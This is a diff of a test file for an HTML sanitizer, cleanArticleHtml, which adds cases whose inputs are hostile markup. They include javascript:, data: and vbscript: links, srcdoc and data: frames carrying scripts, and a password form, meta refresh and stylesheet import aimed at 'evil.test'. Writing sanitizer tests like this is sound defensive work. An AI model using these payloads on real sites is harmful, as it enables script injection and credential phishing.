@@ -34,11 +34,65 @@ describe("cleanArticleHtml", () => {
     ["inline event handlers", '<p onclick="x()" ONMOUSEOVER="y()" class="c">a</p>', '<p class="c">a</p>'],
     ["javascript: links", '<a href="javascript:steal()">a</a>', "<a>a</a>"],
     ["disguised javascript: links", '<a href=" JaVa&#x09;Script:steal()">a</a>', "<a>a</a>"],
-    ["javascript: in other attributes", '<iframe src="javascript:x()"></iframe>', "<iframe></iframe>"],
     [
-      "nothing else",
-      '<h2>Titolo</h2><p>Caffè &amp; tè <a href="http://x.test/a?b=1&amp;c=2">link</a></p><img src="p.jpg" width="600">',
-      '<h2>Titolo</h2><p>Caffè &amp; tè <a href="http://x.test/a?b=1&amp;c=2">link</a></p><img src="p.jpg" width="600">',
+      "data: and other schemes",
+      '<a href="data:text/html,x">a</a><a href="vbscript:x">b</a><img src="data:image/png;base64,AA">',
+      "<a>a</a><a>b</a><img>",
+    ],
+    [
+      "a frame with a page of its own",
+      `<p>a</p><iframe srcdoc="<script>parent.postMessage(1,'*')</script>"></iframe>`,
+      "<p>a</p>",
+    ],
+    ["a frame of a data: page", '<iframe src="data:text/html,<script>x()</script>">x</iframe>', ""],
+    ["an embed of a data: page", '<embed src="data:text/html;base64,PHNjcmlwdD54KCk8L3NjcmlwdD4=">', ""],
+    [
+      "an object of a data: page",
+      '<object data="data:text/html,<script>x()</script>"><p>fallback</p></object>',
+      "",
+    ],
+    ["a refresh to another site", '<meta http-equiv="refresh" content="0;url=https://evil.test/">', ""],
+    ["a base address", '<base href="https://evil.test/"><img src="p.png">', '<img src="p.png">'],
+    [
+      "a form posting elsewhere",
+      '<form action="https://evil.test/" method="post"><input type="password"><button>Accedi</button></form>',
+      "",
+    ],
+    [
+      "a style sheet from elsewhere",
+      '<link rel="stylesheet" href="https://evil.test/x.css"><p>a</p>',
+      "<p>a</p>",
+    ],
+    [
+      "a style that imports",
+      "<style>@import url(https://evil.test/x.css);</style><style>p{color:red}</style>",
+      "<style>p{color:red}</style>",
+    ],
+    [
+      "inline styles that load",
+      '<p style="background:url(javascript:x())">a</p><p style="color:#454553;font-size:14px">b</p>',
+      '<p>a</p><p style="color:#454553;font-size:14px">b</p>',
+    ],
+    [
+      "vector and math markup",
+      '<svg onload="x()"><script>x()</script></svg><math><mi href="javascript:x()">m</mi></math>',
+      "",
+    ],
+    [
+      "a link's new window",
+      '<a href="https://x.test/" target="_blank" rel="noopener">a</a>',
+      '<a href="https://x.test/" rel="noopener">a</a>',
+    ],
+    ["comments", "<p>a<!-- <script>x()</script> --></p>", "<p>a</p>"],
+    [
+      "wrappers it does not know, keeping their text",
+      '<center><font color="red">Saldi</font></center><main><p>a</p></main>',
+      "Saldi<p>a</p>",
+    ],
+    [
+      "nothing an article needs",
+      '<h2>Titolo</h2><p>Caffè &amp; tè <a href="http://x.test/a?b=1&amp;c=2">link</a> <a href="mailto:a@b.it">mail</a> <a href="tel:+3902">tel</a></p><img src="p.jpg" width="600" alt="x"><figure><img src="/rel.jpg"><figcaption>c</figcaption></figure><table><tbody><tr><td colspan="2">t</td></tr></tbody></table><ul><li>l</li></ul>',
+      '<h2>Titolo</h2><p>Caffè &amp; tè <a href="http://x.test/a?b=1&amp;c=2">link</a> <a href="mailto:a@b.it">mail</a> <a href="tel:+3902">tel</a></p><img src="p.jpg" width="600" alt="x"><figure><img src="/rel.jpg"><figcaption>c</figcaption></figure><table><tbody><tr><td colspan="2">t</td></tr></tbody></table><ul><li>l</li></ul>',
     ],
   ])("removes %s", (_case, html, cleaned) => {
     expect(cleanArticleHtml(html)).toBe(cleaned);
